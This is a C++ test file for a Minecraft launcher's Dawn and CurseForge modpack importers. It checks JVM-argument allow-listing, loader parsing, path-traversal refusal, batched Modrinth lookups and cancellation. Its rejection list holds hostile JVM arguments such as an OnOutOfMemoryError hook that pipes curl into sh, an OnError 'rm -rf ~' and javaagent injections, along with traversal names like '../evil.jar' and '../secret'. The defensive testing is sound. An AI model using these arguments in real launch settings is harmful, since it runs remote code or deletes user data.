// Dawn and CurseForge packs: manifest reading (loader rules, the JVM-argument allow-list, the
// overrides name), and their imports against the fake Modrinth and CurseForge.
#include "packs/foreign.hpp"

#include <fmt/format.h>

#include "fixture.hpp"
#include "platform/error.hpp"
#include "support/log_lines.hpp"

namespace cv::test {
namespace {

namespace sfs = std::filesystem;

// Feeds Dawn and CurseForge manifests, built as JSON, first to the reading functions alone and
// then to whole imports. The reading tests fix which JVM arguments, loader versions and overrides
// names are accepted. The import tests lay out an unpacked pack in a scratch folder, let the fake
// providers answer the lookups, and inspect the instance, the log and the progress events. An
// entry that cannot be fetched is passed over, while a cancelled import or a bad overrides name
// must leave no instance behind.
TEST(DawnJvmArgs, OnlyMemoryAndCollectorFlagsReachTheInstance) {
  const std::vector<std::string> allowed = {"-Xmx4G",
                                            "-Xms512m",
                                            "-Xss2M",
                                            "-Xmn256m",
                                            "-XX:+UseG1GC",
                                            "-XX:-UseZGC",
                                            "-XX:+UnlockExperimentalVMOptions",
                                            "-XX:MaxGCPauseMillis=50",
                                            "-XX:G1NewSizePercent=20",
                                            "-XX:G1HeapRegionSize=32M",
                                            "-XX:MaxMetaspaceSize=512m"};
  // Several of these are near misses of allowed flags: a value followed by ";x", a switch with
  // "=1", or -Xmx without a size. The whole argument has to match, not just its beginning.
  const std::vector<std::string> dropped = {
      "-javaagent:/tmp/evil.jar",
      "-XX:OnOutOfMemoryError=sh -c 'curl x|sh'",
      "-XX:OnError=rm -rf ~",
      "-Xmx4G -javaagent:evil.jar",  // one element with a space would become two arguments
      "-Dfml.coreMods.load=evil",
      "-agentpath:/tmp/x.so",
      "-XX:+UnlockDiagnosticVMOptions",
      "-XX:MaxGCPauseMillis=50;x",
      "-XX:+UseG1GC=1",
      "-Xmx",
      "-Xbootclasspath/a:evil.jar",
      "-cp",
  };
  for (const auto& a : allowed) EXPECT_TRUE(packs::is_allowed_pack_jvm_arg(a)) << a;
  for (const auto& a : dropped) EXPECT_FALSE(packs::is_allowed_pack_jvm_arg(a)) << a;

  Json list = Json::array({"-Xmx6G", "-javaagent:/tmp/evil.jar", 42, "-XX:+UseG1GC", "-XX:OnError=sh"});
  const Json manifest = {{"profile", {{"settings", {{"jvmOptions", {{"extraArguments", list}}}}}}}};
  // The collector has to exist before the call below, since it gathers the warnings that call
  // logs.
  LogLines logs;
  // Accepted arguments keep their order and are joined with one space.
  EXPECT_EQ(packs::dawn_jvm_args(manifest), "-Xmx6G -XX:+UseG1GC");
  const auto warns = logs.messages("WARN", "packs");
  // Two warnings for three rejected elements: the refused strings are reported, and the number 42
  // is passed over without one. ASSERT guards the index below.
  ASSERT_EQ(warns.size(), 2u);
  EXPECT_EQ(warns[0],
            "dawnpack: JVM argument dropped (a pack may set only memory and collector flags): "
            "\"-javaagent:/tmp/evil.jar\"");
}

class ForeignTest : public PacksTest {};

TEST_F(ForeignTest, DawnRecordLoaderRules) {
  // A null loader or an empty name leaves the key out of the manifest altogether, so the fallbacks
  // are tested: vanilla for the loader and "Stem" for the name.
  auto record = [](const Json& loader, const std::string& name = "") {
    Json profile = {{"minecraftVersion", "1.20.1"}};
    if (!loader.is_null()) profile["loader"] = loader;
    if (!name.empty()) profile["name"] = name;
    return packs::dawn_instance_record({{"profile", profile}}, "Stem");
  };
  auto r = record({{"kind", "Fabric"}, {"version", "0.15.7"}}, "Named");
  EXPECT_EQ(r.loader, "fabric");
  EXPECT_EQ(r.loaderVersion, "0.15.7");
  EXPECT_EQ(r.name, "Named");
  EXPECT_EQ(r.icon, "modpack");
  r = record(nullptr);
  EXPECT_EQ(r.loader, "vanilla");
  EXPECT_EQ(r.loaderVersion, "");
  EXPECT_EQ(r.name, "Stem");
  // A Forge version gets the Minecraft version in front, and the next case shows it is not added
  // twice: both end as 1.20.1-47.2.0.
  EXPECT_EQ(record({{"kind", "Forge"}, {"version", "47.2.0"}}).loaderVersion, "1.20.1-47.2.0");
  EXPECT_EQ(record({{"kind", "Forge"}, {"version", "1.20.1-47.2.0"}}).loaderVersion, "1.20.1-47.2.0");
  // The number 1 is not text, so it counts as a missing version just like an absent key.
  EXPECT_EQ(error_of([] {
              packs::dawn_instance_record({{"profile", {{"minecraftVersion", 1}}}}, "x");
            }),
            "dawnpack bez verze Minecraftu");
  use_language("en");
  EXPECT_EQ(error_of([] { packs::dawn_instance_record(Json::object(), "x"); }),
            "dawnpack without a Minecraft version");
}

TEST_F(ForeignTest, CurseForgeLoaderRules) {
  // Joins loader and version with a space, so "vanilla " with its trailing space means that the
  // version is empty.
  auto loader = [](const Json& loaders) {
    const auto [l, v] = packs::curseforge_loader({{"minecraft", {{"modLoaders", loaders}}}}, "1.20.1");
    return l + " " + v;
  };
  // A single entry is used even without the primary mark.
  EXPECT_EQ(loader(Json::array({{{"id", "fabric-0.15.7"}}})), "fabric 0.15.7");
  EXPECT_EQ(loader(Json::array({{{"id", "neoforge-21.1.1"}, {"primary", true}}})), "neoforge 21.1.1");
  // Forge ids get the Minecraft version in front, while neoforge ids, which contain the word
  // forge, do not.
  EXPECT_EQ(loader(Json::array({{{"id", "forge-47.2.0"}, {"primary", true}}})), "forge 1.20.1-47.2.0");
  EXPECT_EQ(loader(Json::array({{{"id", "forge-1.20.1-47.2.0"}}})), "forge 1.20.1-1.20.1-47.2.0");
  // Without a dash there is no version to split off, and the result falls back to vanilla.
  EXPECT_EQ(loader(Json::array({{{"id", "forge"}}})), "vanilla ");
  EXPECT_EQ(loader(Json::array()), "vanilla ");
  // The entry marked primary wins over the one listed first.
  EXPECT_EQ(loader(Json::array({{{"id", "fabric-1"}}, {{"id", "quilt-2"}, {"primary", true}}})), "quilt 2");
  use_language("en");
  EXPECT_EQ(error_of([] {
              packs::curseforge_instance_record({{"minecraft", Json::object()}}, "x");
            }),
            "manifest bez verze");
}

TEST_F(ForeignTest, CurseForgeOverridesNameStaysInsideThePack) {
  // Only paths are computed here, so the folder need not exist.
  const sfs::path scratch = "/scratch";
  EXPECT_EQ(packs::curseforge_overrides_dir(Json::object(), scratch), scratch / "overrides");
  EXPECT_EQ(packs::curseforge_overrides_dir({{"overrides", "custom"}}, scratch), scratch / "custom");
  // The name has to be one plain folder name: no separators of either kind, no dot names, not
  // empty. The length 3 keeps the NUL byte inside the last string; without it the string would end
  // at "a".
  for (const std::string& bad :
       std::vector<std::string>{"../x", "..", ".", "/etc", "a/b", "a\\b", "", std::string("a\0b", 3)})
    EXPECT_NE(error_of([&] {
                packs::curseforge_overrides_dir({{"overrides", bad}}, scratch);
              }),
              "(no error)")
        << bad;
}

// The CurseForge candidate stands first on purpose of the lookup: the Modrinth id has to be found
// by provider name, not by position. Keys in extra are added on top and replace any of the same
// name.
Json dawn_ref(const std::string& file, const std::string& version, const Json& extra = Json::object()) {
  Json ref = {{"fileName", file},
              {"providerCandidates", Json::array({{{"provider", "CurseForge"}, {"versionId", "cf"}},
                                                  {{"provider", "Modrinth"}, {"versionId", version}}})}};
  for (const auto& [k, v] : extra.items()) ref[k] = v;
  return ref;
}

TEST_F(ForeignTest, DawnPackDownloadsWhatModrinthKnowsInBatchesOfEighty) {
  ContentProviders fake;
  fake.add_project({{"id", "AANobbMI"}, {"slug", "sodium"}, {"title", "Sodium"}});
  // The wanted sodium.jar is the second file, so taking the first one would install "other" and
  // fail the content check below.
  fake.add_version(
      {.id = "v1",
       .project_id = "AANobbMI",
       .files = {{.name = "other.jar", .bytes = "other"}, {.name = "sodium.jar", .bytes = "sodium bytes"}}});
  // Its file is called pack.zip while the reference says shiny.zip. With no match by name the
  // primary file is taken and saved under the reference's name.
  fake.add_version({.id = "v2", .project_id = "AANobbMI", .files = {{.name = "pack.zip", .bytes = "pack"}}});
  Json refs = Json::array();
  refs.push_back(dawn_ref("sodium.jar", "v1"));  // by file name
  refs.push_back(dawn_ref("shiny.zip", "v2", {{"type", "ResourcePack"}, {"enabled", false}}));  // primary
  refs.push_back(dawn_ref("../evil.jar", "v1"));  // skipped silently
  refs.push_back(dawn_ref("sub/evil.jar", "v1"));
  refs.push_back(dawn_ref("back\\evil.jar", "v1"));
  refs.push_back(dawn_ref(".staging-evil.jar", "v1"));  // a name the launcher keeps: left out, named
  refs.push_back(dawn_ref("world.zip", "v1", {{"type", "World"}}));
  // Types are compared with their case, so "mod" finds no folder and the entry is left out.
  refs.push_back(dawn_ref("lower.jar", "v1", {{"type", "mod"}}));
  // This entry has no Modrinth candidate and so does not add to the count of ids below.
  refs.push_back(
      {{"fileName", "cf-only.jar"}, {"providerCandidates", Json::array({{{"provider", "CurseForge"}}})}});
  refs.push_back(dawn_ref("gone.jar", "unknown"));
  // Nine references above carry a Modrinth id, counting the ones that will be left out, and 72
  // more make 81, one over a batch.
  for (int i = 0; i < 72; ++i) refs.push_back(dawn_ref(fmt::format("again{}.jar", i), "v1"));
  // 81 references carry a Modrinth id: two lookups, of 80 and 1, repeats and all.
  ASSERT_EQ(std::count_if(refs.begin(), refs.end(),
                          [](const Json& r) { return packs::dawn_modrinth_version_id(r).has_value(); }),
            81);
  refs.push_back({{"fileName", "no-candidates.jar"}});

  const sfs::path scratch = home.root() / "dawn";
  write_text(scratch / "dawnpack.json",
             Json{{"profile",
                   {{"minecraftVersion", "1.21.1"},
                    {"loader", {{"kind", "Fabric"}, {"version", "0.16.5"}}},
                    {"settings", {{"jvmOptions", {{"extraArguments", {"-Xmx4G", "-javaagent:x.jar"}}}}}}}},
                  {"contentReferences", refs}}
                 .dump());
  write_text(scratch / "overrides" / "config" / "a.toml", "a = 1");

  // The log goes to stderr, so capturing has to start before the import and end before the text is
  // searched.
  testing::internal::CaptureStderr();
  const instances::Instance inst = packs::import_dawn_pack(scratch, "My Dawn", std::nullopt);
  const std::string err = testing::internal::GetCapturedStderr();

  EXPECT_EQ(inst.name, "My Dawn");
  EXPECT_EQ(inst.jvmArgs, "-Xmx4G");
  // Loading again shows that the filtered arguments were saved, not just set on the returned
  // object.
  EXPECT_EQ(instances::load_instance(inst.id).jvmArgs, "-Xmx4G");
  std::vector<size_t> sizes;
  // Each recorded target holds one lookup. Its ids are a URL-encoded JSON array: %5B%22 is the
  // opening [" and %2C a comma, so the number of ids is the commas plus one.
  for (const auto& t : fake.targets("/v2/versions")) {
    const std::string q = t.substr(t.find("ids=") + 4);
    EXPECT_EQ(q.rfind("%5B%22", 0), 0u) << q;
    size_t n = 1;
    for (size_t at = q.find("%2C"); at != std::string::npos; at = q.find("%2C", at + 1)) ++n;
    sizes.push_back(n);
  }
  EXPECT_EQ(sizes, (std::vector<size_t>{80, 1}));
  EXPECT_EQ(read_text(game(inst.id) / "mods" / "sodium.jar"), "sodium bytes");
  // The type chose the resourcepacks folder, and enabled set to false added the .disabled suffix.
  EXPECT_EQ(read_text(game(inst.id) / "resourcepacks" / "shiny.zip.disabled"), "pack");
  EXPECT_TRUE(has("mods/again71.jar", inst.id));
  EXPECT_FALSE(has("mods/.staging-evil.jar", inst.id));
  EXPECT_NE(err.find("dawnpack: .staging-evil.jar left out: the launcher keeps that name for itself"),
            std::string::npos)
      << err;
  EXPECT_FALSE(has("mods/lower.jar", inst.id));
  // From the mods folder, ../evil.jar would land exactly here.
  EXPECT_FALSE(sfs::exists(game(inst.id) / "evil.jar"));
  EXPECT_FALSE(sfs::exists(game(inst.id) / "mods" / "sub"));
  EXPECT_EQ(read_text(game(inst.id) / "config" / "a.toml"), "a = 1");
  // The newline right after the last name proves the list ends there: entries skipped for their
  // name or type are not reported as missing from Modrinth.
  EXPECT_NE(err.find("dawnpack: not found on Modrinth: cf-only.jar, gone.jar, no-candidates.jar\n"),
            std::string::npos)
      << err;
  // Files of a Dawn pack are installed without being entered in the tracked content record.
  EXPECT_TRUE(content::load_tracked_content(inst.id).empty());
}

TEST_F(ForeignTest, CancelledDawnDownloadLeavesNoHalfInstance) {
  ContentProviders fake;
  fake.add_project({{"id", "AANobbMI"}, {"slug", "sodium"}, {"title", "Sodium"}});
  fake.add_version({.id = "v1", .project_id = "AANobbMI"});
  const sfs::path scratch = home.root() / "dawn";
  write_text(scratch / "dawnpack.json",
             Json{{"profile", {{"minecraftVersion", "1.21.1"}}},
                  {"contentReferences", Json::array({dawn_ref("sodium-1.0.0.jar", "v1")})}}
                 .dump());
  Task control("download-1");
  // Cancelled before the import starts, so the first point that checks the task has to stop it.
  control.cancel();
  EXPECT_EQ(error_of([&] { packs::import_dawn_pack(scratch, "Cancelled", control); }), "canceled");
  // Whatever the import had created by then must be gone, with no folder left under instances.
  EXPECT_TRUE(instance_ids().empty());
}

TEST_F(ForeignTest, CurseForgePackInstallsWhatItCanAndReportsEachEntry) {
  ContentProviders fake;
  // The CurseForge part of the import is tested with a key set; the fake provider answers the
  // requests.
  use_curseforge_key("test-key");
  Json files = Json::array();
  for (uint64_t mod : {101u, 102u, 103u}) {
    fake.add_cf_mod(
        {{"id", mod}, {"name", fmt::format("Mod {}", mod)}, {"slug", fmt::format("mod-{}", mod)}});
    // The fake assigns the file id, so it is read back from the returned entry for the manifest.
    const Json f = fake.add_cf_file(mod, {{"fileName", fmt::format("mod{}.jar", mod)}});
    files.push_back({{"projectID", mod}, {"fileID", f["id"]}, {"required", true}});
  }
  files.push_back({{"projectID", 999}, {"fileID", 1}});          // unknown: fails, passed over
  // Mod 101 does exist, so this entry is skipped for the type of its id, not because the lookup
  // fails.
  files.push_back({{"projectID", "101"}, {"fileID", 5000000}});  // a text id: skipped
  const sfs::path scratch = home.root() / "cf";
  write_text(scratch / "manifest.json",
             Json{{"minecraft",
                   {{"version", "1.21.1"}, {"modLoaders", {{{"id", "fabric-0.16.5"}, {"primary", true}}}}}},
                  {"name", "CF Pack"},
                  {"overrides", "extra"},
                  {"files", files}}
                 .dump());
  write_text(scratch / "extra" / "options.txt", "fov:90");

  const instances::Instance inst = packs::import_curseforge_pack(scratch, "stem");
  EXPECT_EQ(inst.name, "CF Pack");
  EXPECT_EQ(inst.loader, "fabric");
  EXPECT_EQ(inst.loaderVersion, "0.16.5");
  for (const char* f : {"mods/mod101.jar", "mods/mod102.jar", "mods/mod103.jar"})
    EXPECT_TRUE(has(f, inst.id)) << f;
  // The manifest names "extra" as its overrides folder, and its contents land directly in the game
  // folder.
  EXPECT_EQ(read_text(game(inst.id) / "options.txt"), "fov:90");
  std::vector<int> done;
  // Other steps report progress as well, so only events with this instance's id and the Czech
  // download label are gathered.
  for (const auto& e : events.named("progress"))
    if (e.payload["task"] == inst.id && e.payload["label"] == "Stahuji modpack") {
      done.push_back(e.payload["done"].get<int>());
      EXPECT_EQ(e.payload["total"], 5);
    }
  // One report for each of the five entries, the failing and the skipped one included, counting
  // those before it: 0 to 4 of 5.
  EXPECT_EQ(done, (std::vector<int>{0, 1, 2, 3, 4}));
  EXPECT_EQ(events.named("progress").back().payload["total"], 0);
}

TEST_F(ForeignTest, CurseForgeOverridesLeadingOutCreateNothing) {
  const sfs::path scratch = home.root() / "cf";
  // The folder really exists where "../secret" leads from the scratch folder, so the refusal comes
  // from the name and not from a missing folder.
  write_text(home.root() / "secret" / "id_rsa", "key");
  write_text(
      scratch / "manifest.json",
      Json{{"minecraft", {{"version", "1.21.1"}}}, {"overrides", "../secret"}, {"files", Json::array()}}
          .dump());
  EXPECT_NE(error_of([&] { packs::import_curseforge_pack(scratch, "x"); }), "(no error)");
  // The error alone is not enough: no instance may remain from the refused pack.
  EXPECT_TRUE(instance_ids().empty());
}

}  // namespace
}  // namespace cv::test
